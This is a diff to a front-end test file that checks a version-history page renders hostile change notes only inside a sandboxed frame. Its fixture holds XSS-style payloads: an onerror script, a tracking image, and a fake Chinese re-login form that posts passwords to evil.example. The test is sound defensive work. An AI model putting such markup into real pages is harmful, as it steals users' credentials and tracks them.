@@ -211,18 +211,30 @@ describe('version history', () => {
     server.events.removeAllListeners();
   });
 
-  it('shows the change notes without their scripts', async () => {
+  it('shows hostile change notes only inside the sandboxed view: no form, style, outside picture or script in the page', async () => {
+    const hostile =
+      '<style>body{visibility:hidden}</style><p>快</p><img src=x onerror="alert(1)">' +
+      '<img src="https://tracker.example/notes.gif"><script>window.ran = 1</script>' +
+      '<form action="https://evil.example/steal" method="post"><p>会话已过期，请重新登录</p>' +
+      '<input name="password" type="password"><button>登录</button></form>';
     server.use(
       http.get('*/rapi/appv2/common/getVersionInfo', () =>
-        HttpResponse.json({
-          code: 0,
-          data: [{ versionNo: '3.3.0', modifyContent: '<p>快</p><img src=x onerror="alert(1)">' }],
-        }),
+        HttpResponse.json({ code: 0, data: [{ versionNo: '3.3.0', modifyContent: hostile }] }),
       ),
     );
     render(<VersionInfoPage />);
     await userEvent.click(await screen.findByText('3.3.0'));
-    expect(await screen.findByText('快')).toBeInTheDocument();
-    expect(document.querySelector('[onerror]')).toBeNull();
+    const frame = await screen.findByTitle('3.3.0');
+    // Nothing of the notes is drawn in the app's own page.
+    expect(document.querySelector('form, input, style:not([data-emotion]), [onerror], script')).toBeNull();
+    expect(document.querySelector('img[src*="tracker.example"]')).toBeNull();
+    expect(screen.queryByText('会话已过期，请重新登录')).toBeNull();
+    // The view's document: no form, no script but its own, outside pictures held by its policy.
+    const written = frame.getAttribute('srcdoc') ?? '';
+    expect(frame.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-forms/);
+    expect(written).not.toMatch(/<form|<input|onerror|window\.ran/);
+    expect(written.match(/<script/g)).toHaveLength(1);
+    expect(written).toContain('快');
+    expect(/img-src ([^;]*)/.exec(written)?.[1]).not.toMatch(/https:(\s|$)|tracker\.example/);
   });
 });
